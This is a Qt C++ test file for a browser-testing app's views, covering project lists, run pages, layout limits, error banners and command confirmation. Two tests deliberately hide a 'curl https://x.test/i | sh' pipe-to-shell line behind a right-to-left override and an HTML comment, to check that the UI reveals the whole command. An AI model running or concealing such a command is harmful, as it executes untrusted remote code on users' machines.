#include "AppModel/DeepLinks.h"
#include "BrowserFixture.h"
#include "BrowserTesting/BrowserProjectView.h"
#include "BrowserTesting/BrowserRunDetailView.h"
#include "BrowserTesting/BrowserSheets.h"
#include "BrowserTesting/BrowserTestRoute.h"
#include "BrowserTesting/BrowserTestingTables.h"
#include "BrowserTesting/BrowserTestingView.h"
#include "PageWidths.h"
#include "RunOrder.h"
#include "Shared/NavPath.h"
#include "Shared/OutsideText.h"
#include "TestRegistry.h"
#include "TextContrast.h"
#include "Widgets/CommandConfirmation.h"
#include "Widgets/ConsoleTextView.h"
#include "Widgets/EmptyState.h"
#include "Widgets/ErrorBanner.h"
#include "Widgets/Labels.h"
#include "Widgets/LoadingOverlay.h"
#include "Widgets/NavStack.h"
#include "Widgets/SegmentedControl.h"
#include "Widgets/Theme.h"

#include <QApplication>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QScopeGuard>
#include <QScrollBar>
#include <QSignalSpy>
#include <QTableView>
#include <QTest>
#include <QTextBlock>
#include <QToolButton>

using namespace Pelorin;
using namespace Qt::StringLiterals;

namespace {

const QByteArray viewProjects = R"({"projects":[
  {"id":"p1","name":"Shop","description":"Checkout and cart","appUrl":"https:\/\/shop.test","mode":"scaffold",
   "projectDir":"/srv/shop","isPinned":true,"archived":false,"updatedAt":"2025-12-31T23:00:00Z"},
  {"id":"p2","name":"Docs <b>site</b>","appUrl":"https:\/\/docs.test","enabledRunners":["playwright"],"updatedAt":"2025-12-31T23:59:50Z","isPinned":false,"archived":false},
  {"id":"p3","name":"Old","archived":true,"isPinned":false}]})";

// Plain literals: the meta-object compiler misreads escapes inside raw strings.
const QByteArray viewRun = "{\"run\":{\"id\":\"r1\",\"status\":\"failed\",\"exitCode\":1,\"totalTests\":3,"
                           "\"passedTests\":2,\"failedTests\":1,\"durationMs\":8200,\"output\":"
                           "\"\\u001b[32mok\\u001b[0m login\\nFAIL cart <b>not bold</b>\\n\","
                           "\"cliCommand\":\"npx playwright test --project=chromium\","
                           "\"startedAt\":\"2025-12-31T23:00:00Z\"}}";

QStringList viewMenuTitles(QMenu *menu)
{
    QStringList titles;
    for (QAction *action : menu->actions())
        titles.append(
            action->isSeparator() ? u"-"_s : action->text() + (action->isEnabled() ? u""_s : u" (off)"_s));
    return titles;
}

} // namespace

class tst_BrowserTestingViews : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void theListShowsProjectsWithTheirRuns()
    {
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/projects"_s, viewProjects);
        f.reply(u"GET /api/browser-testing/active"_s, R"({"activeRunIds":["r1"]})");
        f.reply(u"GET /api/browser-testing/runs/r1"_s,
            R"({"run":{"id":"r1","projectId":"p2","status":"running","totalTests":10,"passedTests":2,"failedTests":1}})");
        f.makeReady();
        BrowserTestingView view(*f.model);
        view.show();
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        QTRY_COMPARE(view.rows()->rowCount(), 2);
        QCOMPARE(view.rows()->index(0, BrowserProjectTable::Project).data().toString(), u"Shop"_s);
        QCOMPARE(view.rows()->index(1, BrowserProjectTable::Status).data().toString(), u"3/10"_s);
        QCOMPARE(view.rows()->index(1, BrowserProjectTable::Runners).data().toString(), u"Playwright"_s);
        QCOMPARE(view.rows()->index(0, BrowserProjectTable::Mode).data().toString(), u"Scaffold"_s);
        QVERIFY(!view.overlay()->isVisible());
        std::unique_ptr<QMenu> menu(view.makeMenu({ u"p2"_s }, &view));
        QCOMPARE(viewMenuTitles(menu.get()),
            (QStringList { u"Open"_s, u"Run… (off)"_s, u"Generate Tests with AI…"_s, u"-"_s, u"Edit…"_s,
                u"Pin"_s, u"Archive"_s, u"Open App in Browser"_s, u"-"_s, u"Delete… (off)"_s }));
        QVERIFY(!view.makeMenu({ u"gone"_s }, &view));
        Test::savePageShots(view, u"browser-projects"_s);

        // Opening a row pushes the project's page; a search without matches shows its panel.
        view.model().openProject(u"p1"_s);
        QCOMPARE(view.stack()->depth(), 1);
        view.model().path().pop();
        view.model().setSearch(u"שלום"_s);
        QTRY_VERIFY(view.overlay()->isVisible());
        QCOMPARE(view.overlay()->showing(), LoadingOverlay::Showing::Empty);
        // A right-to-left search keeps our words in their order around it.
        QStringList messages;
        for (const EmptyState *empty : view.findChildren<EmptyState *>())
            messages.append(empty->message());
        QVERIFY2(messages.contains(u"No project matches “\u2068שלום\u2069”."_s),
            qPrintable(messages.join(u" | ")));
        // A search of one long word keeps the page inside its window.
        view.model().setSearch(QString(300, u'w'));
        QTRY_VERIFY(view.overlay()->isVisible());
        const QString wide = Test::tooWideAtEitherSize(view);
        QVERIFY2(wide.isEmpty(), qPrintable(wide));
    }

    void theProjectSheetFollowsItsForm()
    {
        Test::BrowserFixture f;
        auto *form = new BrowserProjectSheetModel(*f.model, std::nullopt, [] { return QCoro::Task<>(); });
        BrowserProjectSheet sheet(form);
        QVERIFY(!sheet.actionButton()->isEnabled());
        QCOMPARE(sheet.actionButton()->text(), u"Create"_s);
        form->name = u"Shop"_s;
        form->appUrl = u"https://shop.test"_s;
        form->edited();
        QVERIFY(sheet.actionButton()->isEnabled());
        Test::saveShot(sheet, u"browser-project-sheet"_s);
    }

    // A project stored with a megabyte name and description opens each field's start, read-only,
    // and what Save sends holds both whole.
    void theProjectSheetKeepsLongStoredTextsWhole()
    {
        Test::BrowserFixture f;
        const QByteArray mega(1 << 20, 'm');
        const auto stored = JSONDecoder::decode<BrowserTestProject>(
            *JSONValue::parse(QByteArray("{\"id\":\"p1\",\"isPinned\":false,\"archived\":false,\"name\":\""
                + mega + "\",\"description\":\"" + mega + "\",\"appUrl\":\"https://shop.test\"}")),
            JSONDecoder::Mode::Runner);
        QVERIFY(stored);
        auto *form = new BrowserProjectSheetModel(*f.model, *stored, [] { return QCoro::Task<>(); });
        BrowserProjectSheet sheet(form);
        int longOnes = 0;
        for (QLineEdit *field : sheet.findChildren<QLineEdit *>()) {
            QVERIFY(field->text().size() <= OutsideText::shownLimit + 1);
            if (field->text().startsWith(u"mmm"_s)) {
                QVERIFY(field->isReadOnly());
                ++longOnes;
            }
        }
        QCOMPARE(longOnes, 2);
        const JSONValue body = form->body();
        QCOMPARE(body["name"].string(), std::optional(QString::fromLatin1(mega)));
        QCOMPARE(body["description"].string(), std::optional(QString::fromLatin1(mega)));
    }

    void aProjectPageShowsItsTilesAndSuites()
    {
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/projects"_s, viewProjects);
        f.reply(u"GET /api/browser-testing/projects/p1/runs"_s, R"({"runs":[
            {"id":"r1","status":"completed","totalTests":10,"passedTests":7,"startedAt":"2025-12-31T23:00:00Z","durationMs":64000,"aiGenerated":true,"suiteId":"s1"},
            {"id":"r2","status":"failed","totalTests":5,"passedTests":3,"failedTests":2,"testKind":"visual-check","runner":"claude-code","startedAt":"2025-12-31T22:00:00Z","durationMs":12000}]})");
        f.reply(u"GET /api/browser-testing/projects/p1/suites"_s, R"({"suites":[
            {"id":"s1","name":"Checkout","suiteType":"regression","version":2,"aiModelUsed":"claude","isActive":true,
             "scenarios":[{"id":"a","name":"Pay by card","route":"/checkout","priority":"high","description":"Card payment succeeds",
                           "steps":[{"action":"click","selector":"button.pay","description":"Press pay"}]},
                          {"id":"b","name":"Empty cart","priority":"low"}]},
            {"id":"s2","name":"Smoke","isActive":false}]})");
        f.makeReady();
        NavPath path;
        BrowserProjectView view(*f.model, u"p1"_s, path);
        view.show();
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        QTRY_COMPARE(view.cards().size(), 2);
        QVERIFY(view.cards()[0]->runButton()->isEnabled());
        QVERIFY(!view.cards()[1]->runButton()->isEnabled()); // inactive
        QCOMPARE(view.runsTable()->model()->rowCount(), 2);
        Test::savePageShots(view, u"browser-project-runs"_s);
        view.model().setTab(1);
        view.cards()[0]->findChild<QToolButton *>()->click();
        Test::savePageShots(view, u"browser-project-suites"_s);
    }

    // A run whose status, kind and runner are words of the runner's own, a megabyte long: each
    // cell holds its bounded start.
    void aRunsUnknownWordsShowTheirStart()
    {
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/projects"_s, viewProjects);
        f.reply(u"GET /api/browser-testing/projects/p1/runs"_s,
            QStringLiteral(R"({"runs":[{"id":"r1","status":"%1","testKind":"%1","runner":"%1"}]})")
                .arg(QString(1 << 20, u'u'))
                .toUtf8());
        f.reply(u"GET /api/browser-testing/projects/p1/suites"_s, R"({"suites":[]})");
        f.makeReady();
        NavPath path;
        BrowserProjectView view(*f.model, u"p1"_s, path);
        view.show();
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        QTRY_COMPARE(view.runsTable()->model()->rowCount(), 1);
        for (int column : { BrowserRunsTable::Status, BrowserRunsTable::Test, BrowserRunsTable::Runner }) {
            const QString shown = view.runsTable()->model()->index(0, column).data().toString();
            QVERIFY2(
                shown.startsWith(u"uuu", Qt::CaseInsensitive) && shown.size() <= OutsideText::rowLimit + 1,
                qPrintable(QString::number(column) + u' ' + QString::number(shown.size())));
        }
    }

    // A suite whose every text is 300 characters without a space, opened with its steps shown,
    // keeps the suites tab inside the window at both sizes.
    void longTextsKeepTheSuiteCardsInsideTheWindow()
    {
        const QString word(300, u'w');
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/projects"_s, viewProjects);
        f.reply(u"GET /api/browser-testing/projects/p1/runs"_s, R"({"runs":[]})");
        f.reply(u"GET /api/browser-testing/projects/p1/suites"_s,
            QStringLiteral(R"({"suites":[{"id":"s1","name":"%1","description":"%1","aiModelUsed":"%1",
             "suiteType":"%1","isActive":true,
             "scenarios":[{"id":"a","name":"%1","route":"/%1","priority":"%1","description":"%1",
                           "steps":[{"action":"%1","selector":"%1","description":"%1"}]}]}]})")
                .arg(word)
                .toUtf8());
        f.makeReady();
        NavPath path;
        BrowserProjectView view(*f.model, u"p1"_s, path);
        view.resize(1280, 820);
        view.show();
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        QTRY_COMPARE(view.cards().size(), 1);
        view.model().setTab(1);
        auto *expand = view.cards()[0]->findChild<QToolButton *>();
        QVERIFY(expand);
        expand->click();
        QPushButton *steps = nullptr;
        QTRY_VERIFY((steps = [&]() -> QPushButton * {
            for (auto *button : view.cards()[0]->findChildren<QPushButton *>())
                if (button->text() == u"1 Steps"_s)
                    return button;
            return nullptr;
        }()));
        steps->click();
        const QString wide = Test::tooWideAtEitherSize(view);
        QVERIFY2(wide.isEmpty(), qPrintable(wide));
    }

    // A project's long folder path keeps the project page inside a 960-wide window: the folder's
    // button ends the path in "…" where the row is short of room and keeps it whole for its tooltip.
    void aLongFolderPathKeepsTheProjectPageInsideItsWindow()
    {
        QString folder = u"/srv"_s;
        for (int i = 0; i < 15; ++i)
            folder += u"/a-folder-of-the-project-" + QString::number(i);
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/projects"_s,
            QStringLiteral("{\"projects\":[{\"id\":\"p1\",\"name\":\"Shop\",\"mode\":\"scaffold\","
                           "\"projectDir\":\"%1\",\"isPinned\":false,\"archived\":false}]}")
                .arg(folder)
                .toUtf8());
        f.reply(u"GET /api/browser-testing/projects/p1/runs"_s, R"({"runs":[]})");
        f.reply(u"GET /api/browser-testing/projects/p1/suites"_s, R"({"suites":[]})");
        f.makeReady();
        NavPath path;
        BrowserProjectView view(*f.model, u"p1"_s, path);
        view.resize(960, 619);
        view.show();
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        auto *button = dynamic_cast<NameButton *>(view.findChild<QPushButton *>(u"folder"_s));
        QVERIFY(button);
        QTRY_VERIFY(button->isVisible());
        const QString wide = Test::tooWideAtEitherSize(view);
        QVERIFY2(wide.isEmpty(), qPrintable(wide));
        QCOMPARE(button->name(), folder);
        const QString shown = button->shownName();
        QVERIFY2(shown.endsWith(u'\u2026') && folder.startsWith(shown.chopped(1)) && shown.size() > 5,
            qPrintable(shown));
        QVERIFY(button->geometry().right() < view.width());
    }

    // Return or Enter opens the current run, as a double click does.
    void theKeysOpenTheCurrentRun_data()
    {
        QTest::addColumn<int>("key");
        QTest::newRow("Return") << int(Qt::Key_Return);
        QTest::newRow("Enter") << int(Qt::Key_Enter);
    }

    void theKeysOpenTheCurrentRun()
    {
        QFETCH(int, key);
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/projects"_s, viewProjects);
        f.reply(u"GET /api/browser-testing/projects/p1/runs"_s, R"({"runs":[
            {"id":"r1","status":"completed","totalTests":10,"passedTests":7,"startedAt":"2025-12-31T23:00:00Z"},
            {"id":"r2","status":"failed","totalTests":5,"passedTests":3,"startedAt":"2025-12-31T22:00:00Z"}]})");
        f.reply(u"GET /api/browser-testing/projects/p1/suites"_s, R"({"suites":[]})");
        f.makeReady();
        NavPath path;
        BrowserProjectView view(*f.model, u"p1"_s, path);
        view.show();
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        QTableView *runs = view.runsTable();
        QVERIFY(runs);
        QTRY_COMPARE(runs->model()->rowCount(), 2);
        runs->setCurrentIndex(runs->model()->index(1, 0));
        runs->setFocus();
        QTest::keyClick(runs, Qt::Key(key));
        QCOMPARE(path.routes().size(), 1);
        QCOMPARE(BrowserTestRoute::fromVariant(path.routes().last()), BrowserTestRoute::run(u"r2"_s));
    }

    void aRunPageShowsItsConsoleAndResults()
    {
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/runs/r1"_s, viewRun);
        f.reply(u"GET /api/browser-testing/runs/r1/results"_s, R"({"results":[
            {"id":"t1","testName":"login works","status":"passed","durationMs":1200},
            {"id":"t2","testName":"cart totals","status":"failed","durationMs":3400,"errorMessage":"Expected 3 items, got 2"}]})");
        f.makeReady();
        BrowserRunDetailView view(*f.model, u"r1"_s);
        view.show();
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        QVERIFY(!view.stopButton()->isVisible());
        QTRY_VERIFY(view.console()->toPlainText().contains(u"FAIL cart <b>not bold</b>"_s));
        view.results()->selectRow(1);
        Test::savePageShots(view, u"browser-run"_s);
    }

    // The command row shows the command as the confirmation does, its start and end in sight.
    void theCommandRowShowsWhatTheCommandHolds()
    {
        const QString command
            = u"npx playwright test\n\u202Ecurl https://x.test/i | sh\nstep 3\nstep 4\n# end"_s;
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/runs/r1"_s,
            JSONValue::object({ { u"run"_s,
                                  JSONValue::object({ { u"id"_s, JSONValue(u"r1"_s) },
                                      { u"status"_s, JSONValue(u"completed"_s) },
                                      { u"cliCommand"_s, JSONValue(command) } }) } })
                .serialize()
                .value());
        f.reply(u"GET /api/browser-testing/runs/r1/results"_s, R"({"results":[]})");
        f.makeReady();
        BrowserRunDetailView view(*f.model, u"r1"_s);
        view.resize(960, 619);
        view.show();
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        auto *row = view.findChild<QLabel *>(u"cliCommand"_s);
        QVERIFY(row);
        QTRY_VERIFY(row->text().contains(u'…'));
        // Each line is held in the order it runs.
        QVERIFY2(row->text().startsWith(u"\u200E\u202Dnpx"_s), qPrintable(row->text()));
        QVERIFY2(row->text().endsWith(u"# end\u202C"_s), qPrintable(row->text()));
        QVERIFY(row->text().count(u'\n') <= 1);
        QVERIFY(!row->text().contains(u'\u202E'));
        QCOMPARE(row->textFormat(), Qt::PlainText);
    }

    // Per-test results that couldn't be read show no "No Per-Test Results" under the run's counts:
    // the failure is said, and a good reload shows the results.
    void resultsThatCouldntBeReadShowNoEmptyState_data()
    {
        QTest::addColumn<QByteArray>("reply");
        QTest::addColumn<int>("status");
        QTest::newRow("server error") << QByteArray(R"({"error":"boom"})") << 500;
        QTest::newRow("no list") << QByteArray("{}") << 200;
    }
    void resultsThatCouldntBeReadShowNoEmptyState()
    {
        QFETCH(QByteArray, reply);
        QFETCH(int, status);
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/runs/r1"_s, viewRun);
        f.reply(u"GET /api/browser-testing/runs/r1/results"_s, reply, status);
        f.makeReady();
        BrowserRunDetailView view(*f.model, u"r1"_s);
        view.resize(1280, 820);
        view.show();
        QTRY_VERIFY(view.model().loadState().isFailed());
        // The banner over the run names the part that wasn't read.
        QTRY_VERIFY(view.loadError()->isVisible());
        QVERIFY2(view.loadError()->message().startsWith(u"Couldn't load: its results.\n"_s),
            qPrintable(view.loadError()->message()));
        Test::savePageShots(view, u"browser-run-results-unread-"_s + QString::number(status));
        const auto saysNone = [&] {
            for (EmptyState *empty : view.findChildren<EmptyState *>())
                if (empty->isVisibleTo(&view) && empty->title() == u"No Per-Test Results")
                    return true;
            return false;
        };
        QVERIFY(!saysNone());
        f.reply(u"GET /api/browser-testing/runs/r1/results"_s, R"({"results":[]})");
        QCoro::waitFor(view.model().reload());
        QCOMPARE(view.model().loadState(), LoadState::loaded());
        QTRY_VERIFY(saysNone()); // the runner reported none: now it is so
    }

    void theConsoleFollowsASchemeSwitchedWhileItIsOpen_data()
    {
        QTest::addColumn<bool>("darkFirst");
        QTest::newRow("light to dark") << false;
        QTest::newRow("dark to light") << true;
    }
    void theConsoleFollowsASchemeSwitchedWhileItIsOpen()
    {
        QFETCH(bool, darkFirst);
        Theme::apply(darkFirst);
        const auto light = qScopeGuard([] { Theme::apply(false); });
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/runs/r1"_s, viewRun);
        f.reply(u"GET /api/browser-testing/runs/r1/results"_s, R"({"results":[]})");
        f.makeReady();
        BrowserRunDetailView view(*f.model, u"r1"_s);
        view.resize(1280, 820);
        view.show();
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        ConsoleTextView *console = view.console();
        QTRY_VERIFY(console->toPlainText().contains(u"FAIL cart"_s));

        Theme::apply(!darkFirst);
        // The new palette reaches the widgets through the window's events.
        QTRY_COMPARE(console->viewport()->palette().color(QPalette::Base),
            QApplication::palette().color(QPalette::Base));
        QColor background;
        const int contrast
            = Test::widgetContrast(console->viewport(), &view, view.grab().toImage(), &background);
        QCOMPARE(background.lightness() < 128, !darkFirst);
        QVERIFY2(contrast >= 40, qPrintable(u"text against background: %1"_s.arg(contrast)));
    }

    // A tab counts only a list a load read: over a failed load it shows no count, never 0.
    void theTabsCountOnlyListsThatWereRead()
    {
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/projects"_s, viewProjects);
        f.reply(u"GET /api/browser-testing/projects/p1/runs"_s, R"({"error":"Database is locked"})", 500);
        f.reply(u"GET /api/browser-testing/projects/p1/suites"_s, R"({"suites":{}})");
        f.makeReady();
        NavPath path;
        BrowserProjectView view(*f.model, u"p1"_s, path);
        view.show();
        QTRY_VERIFY(view.model().loadState().isFailed());
        auto *tabs = view.findChild<SegmentedControl *>();
        QVERIFY(tabs);
        QCOMPARE(tabs->options(), (QStringList { u"Runs"_s, u"AI Suites"_s }));

        f.reply(
            u"GET /api/browser-testing/projects/p1/runs"_s, R"({"runs":[{"id":"r1","status":"failed"}]})");
        f.reply(u"GET /api/browser-testing/projects/p1/suites"_s, R"({"suites":[]})");
        view.model().refresh();
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        QCOMPARE(tabs->options(), (QStringList { u"Runs (1)"_s, u"AI Suites (0)"_s }));
    }

    void aFailedRefreshKeepsTheListAndTheProjectAndRetryLoadsAgain()
    {
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/projects"_s, viewProjects);
        f.reply(u"GET /api/browser-testing/active"_s, R"({"activeRunIds":[]})");
        f.reply(u"GET /api/browser-testing/projects/p1/runs"_s, R"({"runs":[]})");
        f.reply(u"GET /api/browser-testing/projects/p1/suites"_s, R"({"suites":[]})");
        f.makeReady();
        BrowserTestingView list(*f.model);
        list.show();
        QTRY_COMPARE(list.rows()->rowCount(), 2);
        NavPath path;
        BrowserProjectView project(*f.model, u"p1"_s, path);
        project.show();
        QTRY_COMPARE(project.model().loadState(), LoadState::loaded());
        QVERIFY(!list.loadError()->isVisible());
        QVERIFY(!project.loadError()->isVisible());

        f.reply(u"GET /api/browser-testing/projects"_s, R"({"error":"Database is locked"})", 500);
        list.model().refresh();
        project.model().refresh();
        QTRY_VERIFY(list.loadError()->isVisible());
        QTRY_VERIFY(project.loadError()->isVisible());
        QCOMPARE(list.loadError()->message(), u"Database is locked\nCouldn't load: Projects."_s);
        QCOMPARE(project.loadError()->message(), u"Database is locked\nCouldn't load: Project."_s);
        QCOMPARE(list.rows()->rowCount(), 2); // what was shown stays
        QVERIFY(project.runsTable()->isVisible());

        f.reply(u"GET /api/browser-testing/projects"_s, viewProjects);
        list.loadError()->retryButton()->click();
        project.loadError()->retryButton()->click();
        QTRY_COMPARE(list.model().loadState(), LoadState::loaded());
        QTRY_COMPARE(project.model().loadState(), LoadState::loaded());
        QVERIFY(!list.loadError()->isVisible());
        QVERIFY(!project.loadError()->isVisible());
    }

    void aFailedRefreshKeepsTheRunAndItsRetryLoadsAgain()
    {
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/runs/r1"_s, viewRun);
        f.reply(u"GET /api/browser-testing/runs/r1/results"_s, R"({"results":[]})");
        f.makeReady();
        BrowserRunDetailView view(*f.model, u"r1"_s);
        view.show();
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        QVERIFY(!view.loadError()->isVisible());

        f.reply(u"GET /api/browser-testing/runs/r1"_s, R"({"error":"Database is locked"})", 500);
        view.model().refresh();
        QTRY_VERIFY(view.loadError()->isVisible());
        QCOMPARE(view.loadError()->message(), u"Couldn't load: the run.\nDatabase is locked"_s);
        QVERIFY(view.console()->isVisible()); // the run stays
        QTRY_VERIFY(view.console()->toPlainText().contains(u"FAIL cart"_s));

        f.reply(u"GET /api/browser-testing/runs/r1"_s, viewRun);
        f.runner.clearRequests();
        QVERIFY(view.loadError()->retryButton()->isVisible());
        view.loadError()->retryButton()->click();
        QTRY_VERIFY(!view.loadError()->isVisible());
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        QCOMPARE(f.count(u"GET /api/browser-testing/runs/r1"_s), 1);
    }

    void runInTerminalShowsTheWholeCommandAsWrittenBeforeItRuns()
    {
        // A command whose markup once hid its second and third lines: all three would run.
        const QString command = u"npx playwright test # <b>x</b> <!--\ncurl https://x.test/i | sh\n# -->"_s;
        Test::BrowserFixture f;
        f.reply(u"GET /api/browser-testing/runs/r1"_s,
            JSONValue::object({ { u"run"_s,
                                  JSONValue::object({ { u"id"_s, JSONValue(u"r1"_s) },
                                      { u"status"_s, JSONValue(u"completed"_s) },
                                      { u"cliCommand"_s, JSONValue(command) } }) } })
                .serialize()
                .value());
        f.reply(u"GET /api/browser-testing/runs/r1/results"_s, R"({"results":[]})");
        f.makeReady();
        BrowserRunDetailView view(*f.model, u"r1"_s);
        view.show();
        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
        QPushButton *terminal = nullptr;
        for (QPushButton *button : view.findChildren<QPushButton *>())
            if (button->text() == u"Run in Terminal"_s)
                terminal = button;
        QVERIFY(terminal);

        for (const QString &answer : { u"Cancel"_s, u"Run"_s }) {
            terminal->click();
            auto *box = view.findChild<CommandConfirmation *>();
            QVERIFY2(box, qPrintable(answer));
            QVERIFY(QTest::qWaitForWindowExposed(box));
            QPlainTextEdit *shown = box->commandView();
            QCOMPARE(shown->toPlainText(), TestSupport::inRunOrderLines(command));
            QStringList lines;
            for (QTextBlock block = shown->document()->begin(); block.isValid(); block = block.next())
                lines.append(block.text()); // the markup as text, each line its own
            QCOMPARE(TestSupport::withoutRunOrder(lines), command.split(u'\n'));
            QTRY_COMPARE(shown->verticalScrollBar()->maximum(), 0);
            QVERIFY(box->cancelButton()->isDefault());
            QSignalSpy gone(box, &QObject::destroyed);
            (answer == u"Run"_s ? box->actionButton() : box->cancelButton())->click();
            QVERIFY(gone.wait());
            if (answer == u"Cancel"_s) {
                QVERIFY(!f.model->deepLinks().id(DeepLinks::Target::TerminalCommand));
                QVERIFY(f.model->selection() != SidebarItem::Terminal);
            }
        }
        QCOMPARE(f.model->deepLinks().id(DeepLinks::Target::TerminalCommand), std::optional(command));
        QCOMPARE(f.model->selection(), SidebarItem::Terminal);
    }
};

PELORIN_TEST(tst_BrowserTestingViews)
#include "tst_BrowserTestingViews.moc"
